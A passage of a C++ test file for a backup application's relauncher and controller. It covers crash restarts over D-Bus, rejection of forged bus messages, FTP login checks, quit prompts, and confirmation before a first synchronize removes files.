    // later crash starts from 0 again.
    relauncher.handleNotification("Vantory3ASLaunchQuit", "Vantory!3Controller", {});
    EXPECT_EQ(finished.count(), 1);
    EXPECT_EQ(defaults.integerForKey("restartCount"), 0);
}

TEST_F(RelauncherTest, AVanishedApplicationIsRestartedTwiceAtMost)
{
    defaults.setObject("autoRestart", true);
    defaults.setObject("finishWork", 32);
    const struct {
        qint64 countBefore;
        qint64 countAfter;
        bool script;
    } cases[] = {{0, 1, true}, {1, 2, true}, {2, 0, false}};
    for (const auto& c : cases) {
        RecordingRelauncher relauncher;
        relauncher.handleNotification("Vantory3ASStartBackupNotification", "Vantory!3BackupSet", {{"backupSetName", "A"}});
        relauncher.handleNotification("Vantory3ASStartBackupNotification", "Vantory!3BackupSet", {{"backupSetName", "B"}});
        defaults.setObject("restartCount", c.countBefore);
        QSignalSpy finished(&relauncher, &ASLaunch::finished);
        // While the application runs, a check changes nothing. Only the second check, after
        // running has become false, acts.
        relauncher.checkVantory3isRunning();
        EXPECT_EQ(finished.count(), 0) << "still running";
        relauncher.running = false;
        relauncher.checkVantory3isRunning();
        // Emitted even when a script was run, because comesBack is false here and the application
        // is still gone afterwards.
        EXPECT_EQ(finished.count(), 1);
        EXPECT_EQ(defaults.integerForKey("restartCount"), c.countAfter) << c.countBefore;
        if (c.script) {
            ASSERT_EQ(relauncher.scripts.size(), 1);
            // Tag 32 from finishWork appears in the script as 2, followed by one backup sentence
            // for each running set, in the order they started.
            EXPECT_EQ(relauncher.scripts.first(), "tell application \"Vantory3\"\nset finish up to 2\nbackup with name "
                                                  "\"A\"\nbackup with name \"B\"\nend tell");
        } else {
            EXPECT_TRUE(relauncher.scripts.isEmpty());
        }
    }
    defaults.setObject("autoRestart", false);
    defaults.setObject("restartCount", 0);
    RecordingRelauncher off;
    off.handleNotification("Vantory3ASStartBackupNotification", "Vantory!3BackupSet", {{"backupSetName", "A"}});
    off.running = false;
    off.checkVantory3isRunning();
    EXPECT_TRUE(off.scripts.isEmpty()) << "autoRestart off";
    // The count still goes from 0 to 1 with autoRestart off; only the script is left out.
    EXPECT_EQ(defaults.integerForKey("restartCount"), 1);
}

TEST_F(RelauncherTest, AfterARestartTheRelauncherStaysAndResumesASecondCrash)
{
    defaults.setObject("autoRestart", true);
    defaults.setObject("restartCount", 0);
    RecordingRelauncher relauncher;
    relauncher.comesBack = true;
    QSignalSpy finished(&relauncher, &ASLaunch::finished);
    // The name is sent again in every pass, because the list is emptied after a restart. The count
    // goes from 0 to 1 and then to 2, so both crashes are still within the limit.
    for (int crash = 1; crash <= 2; ++crash) {
        relauncher.handleNotification("Vantory3ASStartBackupNotification", "Vantory!3BackupSet",
                                      {{"backupSetName", "A"}});
        relauncher.running = false;
        relauncher.checkVantory3isRunning();
        EXPECT_EQ(relauncher.scripts.size(), crash) << "crash " << crash << " resumed";
        EXPECT_EQ(finished.count(), 0) << "it keeps watching the new application";
        EXPECT_TRUE(relauncher.runningBackupSets().isEmpty()) << "the new application tells its runs anew";
    }
    // A third crash in a row is not resumed: the relauncher ends.
    relauncher.handleNotification("Vantory3ASStartBackupNotification", "Vantory!3BackupSet", {{"backupSetName", "A"}});
    relauncher.running = false;
    relauncher.checkVantory3isRunning();
    EXPECT_EQ(relauncher.scripts.size(), 2);
    EXPECT_EQ(finished.count(), 1);
}

TEST_F(RelauncherTest, AGoodbyeSentJustBeforeLeavingTheBusCounts)
{
    QDBusConnection bus = QDBusConnection::sessionBus();
    if (!bus.isConnected())
        GTEST_SKIP() << "no session bus (./vantory test runs the suite on one)";
    if (bus.interface()->isServiceRegistered("org.vantory.Vantory3"))
        GTEST_SKIP() << "the application's name is taken on this bus";
    // The application: its own connection, which says goodbye and leaves at once.
    QDBusConnection application = QDBusConnection::connectToBus(QDBusConnection::SessionBus, "leaving-application");
    ASSERT_TRUE(application.registerService("org.vantory.Vantory3"));
    RecordingRelauncher relauncher;
    ASSERT_TRUE(relauncher.awake());
    // The relauncher first has to learn which connection holds the application's name; only then
    // can it match the goodbye to the application.
    ASSERT_TRUE(TestSupport::waitUntil([&] { return !relauncher.applicationOwner().isEmpty(); }));
    QSignalSpy finished(&relauncher, &ASLaunch::finished);
    QDBusMessage goodbye = QDBusMessage::createSignal(DistributedNotifications::kPath, DistributedNotifications::kInterface,
                                                      DistributedNotifications::kSignal);
    goodbye << QString("Vantory3ASLaunchQuit") << QString("Vantory!3Controller") << QVariantMap{};
    application.send(goodbye);
    // A round trip: the goodbye has left before the connection goes.
    application.call(QDBusMessage::createMethodCall("org.freedesktop.DBus", "/org/freedesktop/DBus",
                                                    "org.freedesktop.DBus", "GetId"));
    // The name leaves the bus together with the connection, so the relauncher may see that loss
    // close to the goodbye. Exactly one finished is expected all the same.
    QDBusConnection::disconnectFromBus("leaving-application");
    EXPECT_TRUE(TestSupport::waitUntil([&] { return finished.count() == 1; })) << "a clean quit, not a crash";
    // The connection to the session bus is shared by the whole process and outlives the
    // relauncher, so the name is given back here for the tests that follow.
    bus.unregisterService(ASLaunch::kService);
}

TEST_F(RelauncherTest, OnlyTheApplicationIsHeard)
{
    QDBusConnection bus = QDBusConnection::sessionBus();
    if (!bus.isConnected())
        GTEST_SKIP() << "no session bus (./vantory test runs the suite on one)";
    // The second half also claims the name: from here on this test process is the application as
    // far as the bus can tell, and what it posts counts as coming from it.
    if (bus.interface()->isServiceRegistered("org.vantory.Vantory3") || !bus.registerService("org.vantory.Vantory3"))
        GTEST_SKIP() << "the application's name is taken on this bus";
    RecordingRelauncher relauncher;
    ASSERT_TRUE(relauncher.awake());

    // Another program on the bus pretends to be the application.
    QDBusConnection stranger = QDBusConnection::connectToBus(QDBusConnection::SessionBus, "stranger");
    QDBusMessage forged = QDBusMessage::createSignal(DistributedNotifications::kPath, DistributedNotifications::kInterface,
                                                     DistributedNotifications::kSignal);
    // The same message and sender text as the genuine one below. Besides the script it carries,
    // only the connection it is sent from differs.
    forged << QString("Vantory3ASRunAppleScript") << QString("Vantory!3Controller")
           << QVariantMap{{"ScriptSource", "forged"}};
    stranger.send(forged);
    DistributedNotifications::post("Vantory3ASRunAppleScript", "Vantory!3Controller", {{"ScriptSource", "genuine"}});
    ASSERT_TRUE(TestSupport::waitUntil([&] { return !relauncher.scripts.isEmpty(); }));
    // The whole list is compared, so the forged script would show up here if it had been taken in
    // before the genuine one.
    EXPECT_EQ(relauncher.scripts, QStringList{"genuine"});

    QDBusConnection::disconnectFromBus("stranger");
    bus.unregisterService("org.vantory.Vantory3");
    bus.unregisterService(ASLaunch::kService);
}

TEST_F(Vantory3ControllerTest, ASavedFTPAccountIsChecked)
{
    QDir().mkpath(path("server"));
    FTPTestServer server(path("server"));
    ASSERT_TRUE(server.started()) << server.errors().toStdString();
    const BackupSetPtr set = readySet("Remote", 6);
    set->FTPInfo()->setHostName(server.host());
    set->FTPInfo()->setUserName("backup");
    // The text doubles as a marker: further down the reason shown to the user must not contain it,
    // so the password does not leak into the message.
    set->FTPInfo()->setPassword("wrong");
    controller->FTPInfoHasBeenUpdated(set.get());
    ASSERT_TRUE(TestSupport::waitUntil([&] { return !questions->connectionFailures.isEmpty(); }));
    EXPECT_TRUE(questions->connectionFailures.first().contains("Login incorrect"))
        << questions->connectionFailures.first().toStdString();
    EXPECT_FALSE(questions->connectionFailures.first().contains("wrong"));

    set->FTPInfo()->setPassword("secret");
    // Made after the failed check, so its first entry belongs to the second one. The arguments are
    // the set and whether the login worked.
    QSignalSpy checked(controller.get(), &Vantory3Controller::FTPConnectionChecked);
    controller->FTPInfoHasBeenUpdated(set.get());
    ASSERT_TRUE(checked.wait(10000));
    EXPECT_EQ(checked.first().at(0).value<BackupSet*>(), set.get());
    EXPECT_TRUE(checked.first().at(1).toBool()) << "logged in";
    // Still only the failure from before: a login that works asks the user nothing.
    EXPECT_EQ(questions->connectionFailures.size(), 1);
    EXPECT_EQ(set->backupPath(), set->FTPInfo()->FTPURLStringWithUser()) << "the set shows its server as destination";
}

// A server that takes the connection and never answers holds only the
// check's own thread: the window goes on, and a second check does not wait
// for the first. Only the latest check is told.
TEST_F(Vantory3ControllerTest, AConnectionCheckNeverHoldsTheMainThread)
{
    QTcpServer silent; // the kernel accepts; nobody ever answers
    ASSERT_TRUE(silent.listen(QHostAddress::LocalHost));
    // The check gives up after three seconds, well inside the twenty that the test waits for an
    // answer.
    UserDefaults::standardUserDefaults().setObject("FTPWatchdogSeconds", 3);
    const BackupSetPtr set = readySet("Remote", 6);
    set->FTPInfo()->setHostName(QStringLiteral("127.0.0.1:%1").arg(silent.serverPort()));
    set->FTPInfo()->setUserName("backup");
    set->FTPInfo()->setPassword("secret");
    controller->treeController().setBackupSets({set});
    QSignalSpy checked(controller.get(), &Vantory3Controller::FTPConnectionChecked);

    QElapsedTimer clock;
    clock.start();
    controller->FTPInfoHasBeenUpdated(set.get());
    // Makes sure that the first check has reached the server and is waiting there, so the second
    // one really does overlap with it.
    ASSERT_TRUE(TestSupport::waitUntil([&] { return silent.hasPendingConnections(); }));
    controller->FTPInfoHasBeenUpdated(set.get()); // while the first still waits
    EXPECT_LT(clock.elapsed(), 1000 * TestSupport::kSlowBuildFactor) << "the main thread never waits for the server";
    // The first check is waiting at this moment, yet the shared pool is idle. A server that hangs
    // therefore cannot use up the threads that other work needs.
    EXPECT_EQ(QThreadPool::globalInstance()->activeThreadCount(), 0) << "nor does the shared pool";

    ASSERT_TRUE(checked.wait(20000));
    EXPECT_FALSE(checked.first().at(1).toBool());
    // Two checks were started and one answer is told; the one that was overtaken ends without a
    // signal, and the next line shows that it asks no question either.
    EXPECT_EQ(checked.size(), 1) << "the first check's answer is outdated";
    EXPECT_EQ(questions->connectionFailures.size(), 1);
}

// The question about quitting stays open while the runs go on: when the
// last one ends meanwhile, the answer still decides, and "Stop and Quit"
// has nothing left to wait for.
TEST_F(Vantory3ControllerTest, ARunThatEndsWhileTheQuitQuestionIsOpenLeavesTheQuitToTheAnswer)
{
    const struct {
        Questions::QuitWhileRunning answer;
        bool quits;
    } cases[] = {{Questions::QuitWhileRunning::StopThenQuit, true},
                 {Questions::QuitWhileRunning::QuitNow, true},
                 {Questions::QuitWhileRunning::Cancel, false}};
    const BackupSetPtr set = readySet("Short");
    controller->treeController().setBackupSets({set});
    for (const auto& [answer, quits] : cases) {
        QFile::remove(path("go"));
        set->setLaunchScript(QStringLiteral("while [ ! -e '%1' ]; do sleep 0.02; done").arg(path("go")));
        controller->runBackup(set);
        ASSERT_TRUE(set->runningBackup());
        questions->quitAsked = 0;
        questions->quitAnswer = answer;
        bool askedAgain = true;
        questions->whileQuitIsAsked = [&] {
            // A second quit while the question is open asks nothing more.
            askedAgain = controller->applicationShouldTerminate();
            writeFile("go", "");
            ASSERT_TRUE(TestSupport::waitUntil([&] { return !set->runningBackup(); }, std::chrono::seconds(30)));
        };
        EXPECT_EQ(controller->applicationShouldTerminate(), quits) << static_cast<int>(answer);
        EXPECT_EQ(questions->quitAsked, 1);
        EXPECT_FALSE(askedAgain);
        ASSERT_TRUE(TestSupport::waitUntil([&] { return allDone(); }, std::chrono::seconds(30)));
    }
}

// A synchronize asks before the first run in its style, from its source and
// into its destination, not only before the very first run of the set.
class FirstSynchronizeTest : public Vantory3ControllerTest {
protected:
    // Runs the set to its end when it starts; true when it started.
    bool runToTheEnd(const BackupSetPtr& set)
    {
        controller->runBackup(set);
        if (!set->runningBackup())
            return false;
        EXPECT_TRUE(TestSupport::waitUntil([&] { return allDone(); }, std::chrono::seconds(30)));
        return true;
    }
    using Reason = SynchronizeConfirmation::Reason;
};

TEST_F(FirstSynchronizeTest, AnAddSetChangedToSynchronizeAsksBeforeItsFirstRemovals)
{
    const BackupSetPtr set = readySet("Docs", 1);
    controller->treeController().setBackupSets({set});
    writeFile("Docs/backup/kept by add.txt", "only in the backup");
    ASSERT_TRUE(runToTheEnd(set)) << "an add copy asks nothing";
    EXPECT_TRUE(questions->reasons.isEmpty());

    set->setValueForKey(QStringLiteral("backupStyle"), 2);
    questions->answers = {Questions::FirstSynchronize::Cancel};
    EXPECT_FALSE(runToTheEnd(set));
    EXPECT_EQ(questions->reasons, QList<Reason>{Reason::StyleChanged});
    EXPECT_EQ(TestSupport::readFile(path("Docs/backup/kept by add.txt")), "only in the backup");

    questions->answers = {Questions::FirstSynchronize::Run};
    ASSERT_TRUE(runToTheEnd(set));
    EXPECT_FALSE(QFile::exists(path("Docs/backup/kept by add.txt"))) << "synchronized once confirmed";
    questions->reasons.clear();
    writeFile("Docs/source/new.txt", "new");
    ASSERT_TRUE(runToTheEnd(set)) << "the next synchronize asks nothing";
    EXPECT_TRUE(questions->reasons.isEmpty());

    // Stored and read back, the set knows it has synchronized so.
    controller->saveEditsNow();
    const QList<BackupSetPtr> stored = BackupSetStore::loadBackupSets();
    ASSERT_EQ(stored.size(), 1);
    EXPECT_FALSE(SynchronizeConfirmation::needsConfirmation(*stored.first()));
}

TEST_F(FirstSynchronizeTest, ANewSourceOrDestinationAsksAgain)
{
    const struct {
        const char* key;
        Reason reason;
    } cases[] = {{"originalPath", Reason::SourceChanged}, {"backupPath", Reason::DestinationChanged}};
    for (const auto& [key, reason] : cases) {
        const QString name = QString::fromLatin1(key);
        const BackupSetPtr set = readySet(name, 2);
        controller->treeController().setBackupSets({set});
        questions->reasons.clear();
        questions->answers = {Questions::FirstSynchronize::Run};
        ASSERT_TRUE(runToTheEnd(set));
        EXPECT_EQ(questions->reasons, QList<Reason>{Reason::NeverRan});

        writeFile(name + "/other/file.txt", "other");
        set->setValueForKey(QString::fromLatin1(key), path(name + "/other"));
        questions->reasons.clear();
        questions->answers = {Questions::FirstSynchronize::Cancel};
        EXPECT_FALSE(runToTheEnd(set)) << key;
        EXPECT_EQ(questions->reasons, QList<Reason>{reason}) << key;
        EXPECT_TRUE(QFile::exists(path(name + "/other/file.txt")));
    }
}

// Sets stored before the record was kept: one that has run counts as having
// run in its stored style (no question for nothing), yet a change of style
// is a first time; one that never ran asks as before.
TEST_F(FirstSynchronizeTest, StoredSetsWithoutTheRecord)
{
    const struct {
        int storedStyle;
        bool ran;
        Reason reason;
    } cases[] = {{2, true, Reason::None}, {1, true, Reason::StyleChanged}, {2, false, Reason::NeverRan}};
    for (const auto& [storedStyle, ran, reason] : cases) {
        const BackupSetPtr made = readySet(QStringLiteral("Stored%1%2").arg(storedStyle).arg(ran), storedStyle);
        if (ran)
            made->setLastBackupDate(QDateTime::currentDateTimeUtc().addDays(-1));
        QJsonObject archive = made->toArchive();
        ASSERT_FALSE(archive.contains(SynchronizeConfirmation::kArchiveKey));
        const BackupSetPtr stored = BackupSet::fromArchive(archive);
        ASSERT_NE(stored, nullptr);
        stored->setValueForKey(QStringLiteral("backupStyle"), 2);
        EXPECT_EQ(SynchronizeConfirmation::reason(*stored), reason) << storedStyle << ran;
    }
    // A record that is not understood asks rather than guessing.
    QJsonObject archive = readySet("Garbled", 2)->toArchive();
    archive.insert(SynchronizeConfirmation::kArchiveKey, QStringLiteral("yes"));
    archive.insert(QStringLiteral("lastBackupDate"), QDateTime::currentDateTimeUtc().toString(Qt::ISODateWithMs));
    QStringList problems;
    const BackupSetPtr garbled = BackupSet::fromArchive(archive, &problems);
    ASSERT_NE(garbled, nullptr);
    EXPECT_TRUE(SynchronizeConfirmation::needsConfirmation(*garbled));
    EXPECT_EQ(problems.size(), 1) << problems.join('\n').toStdString();
}

// Without a window the setting answers, and a script hears why the run did not start.
TEST_F(FirstSynchronizeTest, WithoutAWindowTheSettingAnswers)
{
    controller->setQuestions(std::make_unique<SettingsQuestions>());
    const BackupSetPtr set = readySet("Headless", 1);
    controller->treeController().setBackupSets({set});
    ASSERT_TRUE(runToTheEnd(set));
    set->setValueForKey(QStringLiteral("backupStyle"), 2);
    EXPECT_FALSE(runToTheEnd(set)) << "not confirmed";
    UserDefaults::standardUserDefaults().setObject("HeadlessFirstSynchronize", "run");
    EXPECT_TRUE(runToTheEnd(set));
}

// While the question is open the set may be started again (a trigger, a
// script): that start waits for the answer instead of asking again.
TEST_F(FirstSynchronizeTest, AStartWhileTheQuestionIsOpenAsksNothingMore)
{
    const BackupSetPtr set = readySet("Twice", 2);
    controller->treeController().setBackupSets({set});
    questions->whileFirstSynchronizeIsAsked = [&] {
        controller->runBackup(set);
        EXPECT_FALSE(set->runningBackup());
    };
    questions->answers = {Questions::FirstSynchronize::Run};
    ASSERT_TRUE(runToTheEnd(set));
    EXPECT_EQ(questions->reasons.size(), 1);
    EXPECT_EQ(questions->firstSynchronizeAsked, 1);
}

// A synchronize onto a server removes there what the source lacks: its first
// run in that style, from that source and to that server asks as well.
TEST_F(FirstSynchronizeTest, AServerSynchronizeAsksLikeALocalOne)
{
    const BackupSetPtr set = readySet("Server", 6);
    set->setLastBackupDate(QDateTime::currentDateTimeUtc().addDays(-1));
    SynchronizeConfirmation::recordCompletedRun(*set);
    EXPECT_EQ(SynchronizeConfirmation::reason(*set), Reason::None) << "an upload removes nothing";
    set->setValueForKey(QStringLiteral("backupStyle"), 11);
    EXPECT_EQ(SynchronizeConfirmation::reason(*set), Reason::StyleChanged);
    SynchronizeConfirmation::recordCompletedRun(*set);
    EXPECT_EQ(SynchronizeConfirmation::reason(*set), Reason::None) << "once it has synchronized so";

    const BackupSetPtr fresh = readySet("New server", 11);
    EXPECT_EQ(SynchronizeConfirmation::reason(*fresh), Reason::NeverRan);
}
